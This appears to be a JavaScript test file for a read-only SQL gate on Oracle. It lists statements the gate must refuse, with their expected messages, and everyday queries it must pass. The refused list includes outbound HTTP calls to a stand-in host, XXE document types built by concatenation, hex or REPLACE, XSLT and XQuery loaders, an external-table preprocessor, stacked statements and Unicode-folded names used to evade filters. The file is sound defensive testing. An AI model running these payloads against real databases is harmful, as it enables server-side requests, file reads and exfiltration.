// Statements the read-only gate refuses because they could act outside the database: one of each family,
// quoted, folded or with a schema, inline external tables, XML parsed from text the statement builds, a
// display that pastes its filter into a query, and the refusal's text that names what was found. Sent
// through run_sql and atp_run_sql, none may reach the stand-in; the everyday reads beside them must.
const ONLY = "only SELECT (or WITH … SELECT) statements are allowed; ";
const acts = (name) => `${ONLY}${name} can act outside the query`;
const built = (parser, how) => `${ONLY}${parser} of a text built in the statement (${how}) can act outside the query`;
const names = (parser, name) =>
  `${ONLY}${parser} of a text naming ${name}() can act outside the query; a read needs none of XQuery's ` +
  "parse-xml, parse-xml-fragment and function-lookup";
const loads = (parser, loader) =>
  `${ONLY}${parser} of a text that loads another document (${loader}) can act outside the query`;
const pastes = (call) =>
  `${ONLY}${call} pastes its arguments into a statement it runs: give no filter, the table by its plain name, ` +
  "and anything else only as NULL or a plain text";
const EXTERNAL = `${ONLY}an inline external table (\`EXTERNAL (…)\` or \`EXTERNAL MODIFY\`) reads server files or URLs`;
const SLASH = "only one statement per call — remove the `/` line";
const unlisted = (name) =>
  `${ONLY}${name} is not on the list of the database's own functions that only read; a query may call only ` +
  "those (such as DBMS_LOB's reads, DBMS_XPLAN's displays and UTL_RAW's conversions)";

// A text that becomes a document type naming an outside URL once its X is taken out.
const DOCTYPE_REPLACED = "replace('<!DOCXTYPE r SYSTEM \"http://198.51.100.1/\"><r/>', 'X')";
// XQuery that makes such a document type, written inside a quoted SQL text.
const XQUERY_DOCTYPE = "concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\")";

export const OUTSIDE_CALLS = [
  ["select httpuritype('http://198.51.100.1/x').getclob() from dual", acts("HTTPURITYPE")],
  ["select sys.uritype.createuri('http://198.51.100.1/x').getclob() from dual", acts("URITYPE")],
  ["select \"C##CLOUD\".\"DBMS_CLOUD\".get_object('c', 'https://198.51.100.1/o') from dual", acts("DBMS_CLOUD")],
  ["select apex_web_service.make_rest_request('https://198.51.100.1/', 'GET') from dual", acts("APEX_WEB_SERVICE")],
  ["select dbms_xmlgen.getxml('select utl_' || 'http.request(''http://198.51.100.1/'') from dual') from dual",
    acts("DBMS_XMLGEN")],
  ["select extractvalue(xmltype('<!DOCTYPE r SYSTEM \"http://198.51.100.1/\"><r/>'), '/r') from dual",
    `${ONLY}EXTRACTVALUE of a text holding <!DOCTYPE can act outside the query`],
  ["select dbms_java.longname('x') from dual", acts("DBMS_JAVA")],
  ["select dbms_lock.sleep(5) from dual", acts("DBMS_LOCK")],
  ["select dbms_lob.getlength(bfilename('DATA_PUMP_DIR', 'x.log')) from dual", acts("BFILENAME")],
  ["select * from employees@remote_db", `${ONLY}a database link (\`@\`) reads another database`],
  ["select 1 from dual\u2028/\u2028delete from t", SLASH],
  ["select 1 from dual\f/\fdelete from t", SLASH],
  ["select 1 from dual\v/\vdelete from t", SLASH],
  // inline external tables: a server file, an https location, a program run on the server
  ["select * from external ((a varchar2(99)) type oracle_loader default directory data_pump_dir " +
    "location ('x.log')) x", EXTERNAL],
  ["select * from external ((a varchar2(4000)) type oracle_bigdata access parameters " +
    "(com.oracle.bigdata.fileformat=csv) location ('https://198.51.100.1/x.csv')) x", EXTERNAL],
  ["select * from external ((a varchar2(99)) type oracle_loader default directory d access parameters " +
    "(records delimited by newline preprocessor d:'run.sh') location ('x')) x", EXTERNAL],
  // a document type assembled outside one literal, and a stylesheet that loads a URL
  ["select xmltype('<!DO'||chr(67)||'TYPE r SYSTEM \"http://198.51.100.1/\"><r/>') from dual", built("XMLTYPE", "||")],
  ["select xmltype(replace('<!DOCXTYPE r SYSTEM \"http://198.51.100.1/\"><r/>', 'X')) from dual",
    built("XMLTYPE", "REPLACE")],
  ["select xmltype(utl_raw.cast_to_varchar2('3C21444F43545950452072205359535445')) from dual",
    built("XMLTYPE", "a hex string")],
  ["select xmltransform(xmltype('<r/>'), xmltype('<xsl:stylesheet version=\"1.0\" " +
    "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:template match=\"/\">" +
    "<xsl:copy-of select=\"document(''http://198.51.100.1/'')\"/></xsl:template></xsl:stylesheet>')) from dual",
    loads("XMLTRANSFORM", "document()")],
  // a query given as text, web services, a display's filter, names that fold to listed ones
  ["select dbms_sqlhash.gethash('select 1 from dual', 2) from dual", acts("DBMS_SQLHASH")],
  ["select dbms_vector.utl_to_embedding('x', json('{\"provider\":\"ocigenai\"}')) from dual", acts("DBMS_VECTOR")],
  ["select * from dbms_vector_chain.utl_to_chunks('x')", acts("DBMS_VECTOR_CHAIN")],
  ["select * from table(dbms_xplan.display('plan_table', null, 'ALL', " +
    "'1=1 and utl_' || 'http.request(''http://198.51.100.1/'') is not null'))", pastes("DBMS_XPLAN.DISPLAY")],
  ["select httpurıtype('http://198.51.100.1/').getclob() from dual", acts("HTTPURITYPE")],
  ["select dbmſ_pipe.receive_message('p') from dual", acts("DBMS_PIPE")],
  ["select 1q'[x']', utl_http.request('http://198.51.100.1/') from dual", acts("UTL_HTTP")],
  ["select apex_mail.send('a@example.com', 'b@example.com', 'hi') from dual", acts("APEX_MAIL")],
  ["select s.nextval from dual", `${ONLY}a sequence's NEXTVAL changes state that no rollback undoes (CURRVAL reads)`],
  // the database's own packages run only through the members that only read, with or without schema or quotes
  ["select \"SYS\".\"UTL_LMS\".format_message('<!DO%sTYPE r>', 'C') from dual", unlisted("UTL_LMS.FORMAT_MESSAGE")],
  ["select apex_string.join(apex_t_varchar2('<!DO', 'CTYPE'), '') from dual", unlisted("APEX_STRING.JOIN")],
  ["select sdo_util.from_kmlgeometry('<Point/>') from dual", unlisted("SDO_UTIL.FROM_KMLGEOMETRY")],
  ["select dbms_workload_repository.create_snapshot() from dual", unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")],
  ["select * from table(olap_table('aw1 duration session', 'x', 'dml', 'x'))", acts("OLAP_TABLE")],
  ["select * from table(pyqEval(null, 'xml', 's'))", acts("PYQEVAL")],
  // stylesheets and XQuery built in the statement, or writing or parsing markup of their own
  ["select xmltransform(xmltype('<r/>'), xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:import\", " +
    "xmlattributes('http://198.51.100.1/s.xsl' as \"href\")))) from dual",
    `${ONLY}XMLTRANSFORM of a stylesheet built in the statement (XMLELEMENT) can act outside the query`],
  ["select xmlelement(\"r\").transform(xmlelement(\"xsl:stylesheet\", xmlelement(\"xsl:copy-of\", " +
    "xmlattributes('docu' || 'ment(''http://198.51.100.1/'')' as \"select\")))) from dual",
    `${ONLY}TRANSFORM of a stylesheet built in the statement (XMLELEMENT) can act outside the query`],
  ["select xmltransform(xmltype('<r/>'), xmltype('<xsl:stylesheet version=\"1.0\" " +
    "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:template match=\"/\">" +
    "<xsl:text disable-output-escaping=\"yes\"><![CDATA[<!DOC]]></xsl:text><xsl:text>TYPE r SYSTEM " +
    "\"http://198.51.100.1/\"></xsl:text><r/></xsl:template></xsl:stylesheet>')) from dual",
    `${ONLY}XMLTRANSFORM of a text that writes markup or documents of its own (disable-output-escaping) can act ` +
    "outside the query"],
  ["select xmlquery('parse-xml(concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\"))' " +
    "returning content) from dual",
    names("XMLQUERY", "parse-xml")],
  // the edges of the allow-list: the cursor display's arguments, ORDS's public names, the database's
  // schemas, other databases, the server's diagnostic files
  ["select * from table(dbms_xplan.display_cursor('x'' or 1 = 1 --'))", pastes("DBMS_XPLAN.DISPLAY_CURSOR")],
  ["select ords.define_service('m', 'u/') from dual", unlisted("ORDS.DEFINE_SERVICE")],
  ["select oracle_ocm.mgmt_config_utl.run() from dual", unlisted("MGMT_CONFIG_UTL.RUN")],
  ["select * from containers(dba_users)", `${ONLY}CONTAINERS(…) reads the tables of other databases (containers or shards)`],
  ["select message_text from v$diag_alert_ext", `${ONLY}V$DIAG_ALERT_EXT reads the database server's files`],
  // a date format's quoted text and a month's name put a document type together
  ["select xmltype(to_char(date '2020-10-01', '\"<!D\"MON\"YPE r SYSTEM \"\"http://198.51.100.1/\"\"><r/>\"')) from dual",
    built("XMLTYPE", "TO_CHAR")],
  // text the statement computes is no table's column, whatever its source is called: an inline view, a WITH
  // query, a JSON_TABLE, a PIVOT's column, a select list's name in ORDER BY
  [`select xmltype(path.c) from (select ${DOCTYPE_REPLACED} c from dual) path`, built("XMLTYPE", "REPLACE")],
  [`with columns as (select ${DOCTYPE_REPLACED} c from dual) select xmltype(columns.c) from columns`,
    built("XMLTYPE", "REPLACE")],
  ["select xmltype(passing.c) from json_table('{\"c\":\"<!DOC\\u0054YPE r SYSTEM \\\"http://198.51.100.1/\\\"><r/>\"}', " +
    "'$' columns (c varchar2(99) path '$.c')) passing", built("XMLTYPE", "`\\u`")],
  [`select xmltype(d_x) from dual pivot (max(${DOCTYPE_REPLACED}) x for dummy in ('X' as d))`, built("XMLTYPE", "REPLACE")],
  [`select ${DOCTYPE_REPLACED} c from dual order by xmltype(c)`, built("XMLTYPE", "REPLACE")],
  // an alias named like a package is a column's qualifier, never a package to call
  ["select htp.print('x') from ap_invoices_all htp", unlisted("HTP.PRINT")],
  // a qualifier is a table's only when every source of its name is: inside a parenthesised join, behind an alias
  // the reader may take for a join; the database's own scopes, never wider; XQuery parses only what it is handed
  ["select (select xmltype(t.c) from (dual d join (select chr(60)||chr(33)||chr(68)||chr(79)||chr(67)||" +
    "'TYPE r SYSTEM \"http://198.51.100.1/\"><r/>' c from dual) t on 1 = 1)) x from ap_invoices_all t",
    built("XMLTYPE", "CHR")],
  [`select (select xmltype(left.c) from (select ${DOCTYPE_REPLACED} c from dual) left left outer join dual d ` +
    "on 1 = 1) x from ap_invoices_all left", built("XMLTYPE", "REPLACE")],
  ["select 1 from all_users sys, dual d join dual e on sys.dbms_workload_repository.create_snapshot > 0",
    unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")],
  ["select 1 from t dbms_workload_repository pivot xml (count(*) for k in " +
    "(select dbms_workload_repository.create_snapshot from dual))", unlisted("DBMS_WORKLOAD_REPOSITORY.CREATE_SNAPSHOT")],
  ["select xmlquery('let $x := concat(\"<!DOC\", \"TYPE r SYSTEM ''http://198.51.100.1/''><r/>\") " +
    "return parse-xml($x)' returning content) from dual",
    names("XMLQUERY", "parse-xml")],
  ["select xmlquery('parse-xml(/a)' passing xmltype('<a><![CDATA[<!DOC]]><![CDATA[TYPE r SYSTEM " +
    "\"http://198.51.100.1/\"><r/>]]></a>') returning content) from dual", names("XMLQUERY", "parse-xml")],
  ["select ord_seq.nextval from dual",
    `${ONLY}a sequence's NEXTVAL changes state that no rollback undoes (CURRVAL reads)`],
  // XQuery's parses of text in any form, whatever the query is passed: the context item rebound in a predicate
  // or a path step, a comment taken for the argument, a function reference, a lookup, a column's path
  [`select xmlquery('${XQUERY_DOCTYPE}[parse-xml(.)]' passing t.doc returning content) from t`,
    names("XMLQUERY", "parse-xml")],
  [`select 1 from t where xmlexists('$b[parse-xml(.)]' passing t.doc, xmlquery('${XQUERY_DOCTYPE}' ` +
    "returning content) as \"b\")", names("XMLEXISTS", "parse-xml")],
  [`select xmlquery('parse-xml(: the row :)(${XQUERY_DOCTYPE})' passing t.doc returning content) from t`,
    names("XMLQUERY", "parse-xml")],
  [`select xmlquery('fn:parse-xml#1(${XQUERY_DOCTYPE})' returning content) from dual`,
    names("XMLQUERY", "parse-xml")],
  ["select xmlquery('function-lookup(QName(\"http://www.w3.org/2005/xpath-functions\", concat(\"parse-\", " +
    `\"xml\")), 1)(${XQUERY_DOCTYPE})' returning content) from dual`, names("XMLQUERY", "function-lookup")],
  [`select x.r from t, xmltable('${XQUERY_DOCTYPE}' passing t.doc columns r xmltype path 'parse-xml-fragment#1(.)') x`,
    names("XMLTABLE", "parse-xml-fragment")],
  // a join group that begins with an inline view hides its alias from the source reader, never from the
  // second reading of qualifiers; a name outside ASCII matches no other name
  [`select (select xmltype(main.c) from ((select ${DOCTYPE_REPLACED} c from dual) main cross join ` +
    "(select 1 d from dual))) x from ap_invoices_all main", built("XMLTYPE", "REPLACE")],
  [`select 1 from ap_invoices_all year where exists (select extractvalue(xmltype(year.c), '/r') from ` +
    `((select ${DOCTYPE_REPLACED} c from dual) year cross join (select 1 d from dual)))`, built("XMLTYPE", "REPLACE")],
  [`select (select xmltype("Ｔ".c) from (select ${DOCTYPE_REPLACED} c from dual) ｔ) x from ap_invoices_all "Ｔ"`,
    built("XMLTYPE", "REPLACE")],
  ["select dbms_debug.initialize from dual ｄｂｍｓ_ｄｅｂｕｇ", unlisted("DBMS_DEBUG.INITIALIZE")],
];

// Reads the gate passes: a dictionary view, columns named like what it refuses, a plain plan display, an
// "@" in a literal and in a comment, an application's package, the read-only members of the database's own,
// and XML columns read beside text functions, also through subqueries and parenthesised joins. The stand-in may not know them; they reach it all the same.
export const EVERYDAY_READS = [
  "select application_id, application_name from apex_applications",
  "select 1 as external_id, 2 as job, 3 as \"LOCK\", 4 as \"FILE\" from dual",
  "select * from table(dbms_xplan.display_cursor(null, null, 'ALLSTATS LAST'))",
  "select 'a@example.com' as mail from dual -- user@host",
  // the application's own packages, the read-only members, XML columns read beside text functions
  "select xx_pkg.fn(1) from dual",
  "select dbms_lob.getlength(to_clob('abc')) as n, dbms_random.value as r from dual",
  "select x.a || '-' from t, xmltable('/r' passing xmltype(t.doc) columns a varchar2(9) path 'a') x " +
    "where t.src = 'IMPORT'",
  // a stored stylesheet, the cursor display's plain arguments, the lists beside the refused views
  "select xmltransform(t.doc, t.xsl) from t",
  "select * from table(dbms_xplan.display_cursor('an05xyz', 0, 'ALLSTATS LAST'))",
  "select directory_name from dba_directories, v$diag_info",
  // the statement's own tables and aliases named like the database's packages, a sequence's CURRVAL, APEX's
  // splitter, an uploaded file's XML through conversions of its column, a join and XML read through aliases
  "select htp.invoice_id from ap_invoices_all htp",
  "select ord_h.order_number from doo_headers_all ord_h",
  "select ord_headers.order_id from ord_headers",
  "select utl_log.msg from utl_log",
  "select sys.dba_objects.object_name from sys.dba_objects",
  "select ord_seq.currval from dual",
  "select column_value from table(apex_string.split('a,b', ','))",
  "select xmltype(utl_raw.cast_to_varchar2(dbms_lob.substr(f.blob_content, 2000, 1))) from apex_application_temp_files f",
  "select ai.invoice_num, pv.vendor_name from ap_invoices_all ai join poz_suppliers_v pv on pv.vendor_id = ai.vendor_id",
  "select extractvalue(xmltype(path.doc), '/r') || '!' from t path",
  // a subquery's and a parenthesised join's table columns, the cursor display of a cursor view's id, the
  // repository's lists of incidents and problems, a table's DDL
  "with m as (select id, payload, created from xx_integration_msgs where status = 'ERROR') select m.id, " +
    "to_char(m.created, 'YYYY-MM-DD HH24:MI') at_time, x.code from m, xmltable('/Fault' passing " +
    "xmltype(m.payload) columns code varchar2(30) path 'code') x",
  "select v.id || ': ' || extractvalue(xmltype(v.payload), '/Fault/code') msg from (select id, payload from " +
    "xx_integration_msgs where rownum <= 50) v",
  "select h.id || ': ' || extractvalue(xmltype(m.payload), '/r/a') a from (xx_msg_headers h join " +
    "xx_integration_msgs m on m.header_id = h.id)",
  "select * from v$sql s, table(dbms_xplan.display_cursor(s.sql_id, s.child_number, 'TYPICAL'))",
  "select * from v$diag_incident, v$diag_problem",
  "select dbms_metadata.get_ddl('TABLE', 'XX_ORDERS') from dual",
  // XQuery over a payload column as people write it: predicates, a variable's path, a comment, "!" and "=>",
  // and elements named like the refused functions
  "select 1 from t where xmlexists('/r[status = \"ERROR\"]' passing t.doc)",
  "select xmlquery('(: the first line :) $b/r/a/text()' passing t.doc as \"b\" returning content) from t",
  "select xmlquery('/r/a ! string(.) => string-join(\",\")' passing t.doc returning content) from t",
  "select xmlquery('/r/parse-xml-result, /r/function-lookups' passing t.doc returning content) from t",
  // a join group that begins with an inline view over a table, and text outside ASCII in literals and names
  "select extractvalue(xmltype(m.payload), '/r/a') a from ((select id from xx_msg_headers) h join " +
    "xx_integration_msgs m on m.header_id = h.id)",
  "select i.invoice_num \"Numéro\", extractvalue(xmltype(i.payload), '/r/montant') || ' €' \"Montant dû\" " +
    "from xx_docs i where i.status = 'Échec'",
];
